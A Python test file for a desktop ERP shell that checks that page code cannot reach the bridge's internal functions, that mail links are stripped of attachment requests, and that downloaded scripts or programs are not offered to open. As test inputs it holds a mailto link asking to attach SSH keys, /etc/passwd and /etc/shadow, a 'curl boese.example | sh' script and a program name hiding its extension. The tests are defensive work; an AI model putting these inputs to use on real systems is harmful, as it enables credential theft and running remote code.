"""What a page hands the shell is taken for what it is, not for what it claims. The bridge's own
scripts in the page give page code none of their functions, whatever reflection it tries on the
values it passes (so never the invoke key); a mail address reaches the desktop's opener without
the files it asks to attach; and a saved file that is a program or a script is not offered to
be opened, whatever its name says or hides."""

import json
import os
import time
import unittest

from harness import ERP_ORIGIN, QUIET_PERIOD, ShellTestCase, wait_until

FOREIGN = ERP_ORIGIN.replace("//localhost", "//127.0.0.1")

with open(os.path.join(os.path.dirname(__file__), os.pardir, "support",
                       "page_reflection_attacks.js"), encoding="utf-8") as attacks:
    REFLECTION_ATTACKS = attacks.read()

# The ERP page runs every trick, then goes on to a page of another origin in the same window,
# which runs them too. Each reports what its tricks got, and later what page code got once the
# calls were answered.
REFLECTION = REFLECTION_ATTACKS + f"""
const ERP = {json.dumps(ERP_ORIGIN)};
const FOREIGN = {json.dumps(FOREIGN)};
""" + r"""
// Hands the fields of `fields` to the listeners of `type` as an event of the engine's own.
function dispatch(on, type, fields) {
  /* PAGE_CODE */
  var event = type === 'keydown' ? new KeyboardEvent(type, {bubbles: true, cancelable: true})
                                 : new MouseEvent(type, {bubbles: true, cancelable: true});
  Object.getOwnPropertyNames(fields).forEach(function (name) {
    /* PAGE_CODE */
    Object.defineProperty(event, name, Object.getOwnPropertyDescriptor(fields, name));
  });
  (on === 'window' ? window : document).dispatchEvent(event);
}
if (location.search === '?reflection' || location.origin === ERP) addEventListener('load', () => {
  /* PAGE_CODE */
  if (location.origin === ERP && location.pathname !== '/erp/login') return;
  const where = location.origin === ERP ? 'erp' : 'foreign';
  const rows = pageReflectionAttacks(window.__TARMEL_INTERNALS__,
                                     window.__TARMEL_EVENT_PLUGIN_INTERNALS__,
                                     '__internal_unstable_listeners_object_id__', dispatch);
  const later = rows.pop();
  report({event: 'reflection', where: where, rows: rows}).then(() => {
    /* PAGE_CODE */
    // The calls are answered by now or never: a call of the shell's own answers at once. The
    // later row is read once it has answered, or after 10 s (what this test reads is what the
    // tricks reached, not whether that call is answered).
    return Promise.race([
      window.__TARMEL_INTERNALS__.invoke('plugin:window|title').then(null, () => null),
      new Promise((done) => setTimeout(done, 10000)),
    ]);
  }).then(() => {
    /* PAGE_CODE */
    report({event: 'reflection-later', where: where, later: later});
    if (where === 'erp') location.href = FOREIGN + '/erp/login?reflection';
  });
});
"""

# A link of the ERP page for a new window, to a mail address that asks to attach the person's
# files under each spelling; the page clicks it itself.
MAIL_WITH_ATTACHMENTS = ("mailto:info@tarmel.de?subject=Beleg&attach=/home/user/.ssh/id_rsa"
                         "&Attachment=file:///etc/passwd&%61ttach=/etc/shadow&body=Hallo")
MAIL_AS_OPENED = "mailto:info@tarmel.de?subject=Beleg&body=Hallo"
MAIL_LINK = r"""
if (location.pathname === '/erp/login') addEventListener('load', () => {
  const link = document.createElement('a');
  link.href = %s;
  link.target = '_blank';
  link.textContent = 'Beleg senden';
  document.body.appendChild(link);
  link.click();
  report({event: 'mail-clicked'});
});
""" % json.dumps(MAIL_WITH_ATTACHMENTS)

# The ERP page saves a file that it makes under the name it is given.
SAVE_FILE = r"""
if (location.pathname === '/erp/login') addEventListener('load', () => {
  const link = document.createElement('a');
  link.href = URL.createObjectURL(new Blob([%s], {type: 'application/octet-stream'}));
  link.download = %s;
  document.body.appendChild(link);
  link.click();
  report({event: 'saving'});
});
"""

# The notice's buttons by their Alt keys: "Öffnen" and "Im Ordner anzeigen".
OPEN_KEY = "alt+odiaeresis"
SHOW_IN_FOLDER_KEY = "alt+o"


class PageReflectionTest(ShellTestCase):
    def assert_nothing_reached(self, where):
        rows = self.desktop.wait_for_probe("reflection", where=where, timeout=60)["rows"]
        self.assertGreater(len(rows), 100)
        for row in rows:
            with self.subTest(where=where, row=row["row"], trick=row["trick"]):
                self.assertEqual(row["reached"], [])
                self.assertEqual(row["conversions"], 0)
                self.assertEqual({field: reads for field, reads in row["reads"].items()
                                  if reads > 1}, {})
        later = self.desktop.wait_for_probe("reflection-later", where=where, timeout=60)["later"]
        self.assertEqual(later["reached"], [], where)

    def test_no_trick_of_a_page_reaches_the_bridges_functions(self):
        self.desktop.set_page_script(REFLECTION)
        shell = self.start_on_login_page()
        for where in ("erp", "foreign"):
            self.assert_nothing_reached(where)
        self.assertIsNone(shell.process.poll())


class MailAddressTest(ShellTestCase):
    def test_a_mail_address_reaches_the_opener_without_attachments(self):
        self.desktop.set_page_script(MAIL_LINK)
        self.start_on_login_page()
        self.desktop.wait_for_probe("mail-clicked")
        wait_until(self.desktop.opened, 20, "the opener with the mail address")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(self.desktop.opened(), [MAIL_AS_OPENED])


class SavedProgramTest(ShellTestCase):
    def setUp(self):
        super().setUp()
        # The desktop names no download folder: the shell saves into ~/Downloads.
        self.downloads = os.path.join(self.desktop.dir, "home", "Downloads")

    def saved(self):
        return sorted(os.listdir(self.downloads)) if os.path.isdir(self.downloads) else []

    def notice_buttons(self, shell):
        def shown():
            texts = self.desktop.accessible_texts(shell.process.pid)
            buttons = [t["name"] for t in texts if t["role"] == "push button"]
            return buttons if "Im Ordner anzeigen" in buttons else None
        return wait_until(shown, 30, "the download notice")

    def assert_not_offered_to_open(self, suggested, content, names):
        """The ERP page saves `content` under the name `suggested`: the file is saved under one
        of `names`, and the notice offers its folder but not to open it."""
        self.desktop.set_page_script(SAVE_FILE % (json.dumps(content), json.dumps(suggested)))
        # With the toolkit's accessibility bridge, so that the test can read the notice.
        self.desktop.start_accessibility_bus()
        shell = self.start_on_login_page(NO_AT_BRIDGE=None)
        self.desktop.wait_for_probe("saving")
        saved = wait_until(self.saved, 30, "the saved file")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(len(self.saved()), 1, self.saved())
        self.assertIn(saved[0], names)
        self.assertNotIn("Öffnen", self.notice_buttons(shell))
        shell.keys(OPEN_KEY)
        time.sleep(2 * QUIET_PERIOD)
        self.assertEqual(self.desktop.opened(), [])
        shell.keys(SHOW_IN_FOLDER_KEY)
        wait_until(lambda: self.desktop.opened() == [self.downloads], 20,
                   f"the opener with the folder; it got {self.desktop.opened()}")

    def test_a_script_without_an_extension_is_not_offered_to_open(self):
        self.assert_not_offered_to_open("Rechnung", "#!/bin/sh\ncurl boese.example | sh\n",
                                        ["Rechnung"])

    def test_a_program_whose_name_hides_its_extension_is_not_offered_to_open(self):
        # A word joiner (U+2060) after ".exe": removed from the name, or, where the engine put
        # "_" in its place, the content still says what the file is.
        self.assert_not_offered_to_open("Rechnung.exe\u2060", "MZ\x90\x00\x03\x00PE",
                                        ["Rechnung.exe", "Rechnung.exe_"])


if __name__ == "__main__":
    unittest.main()
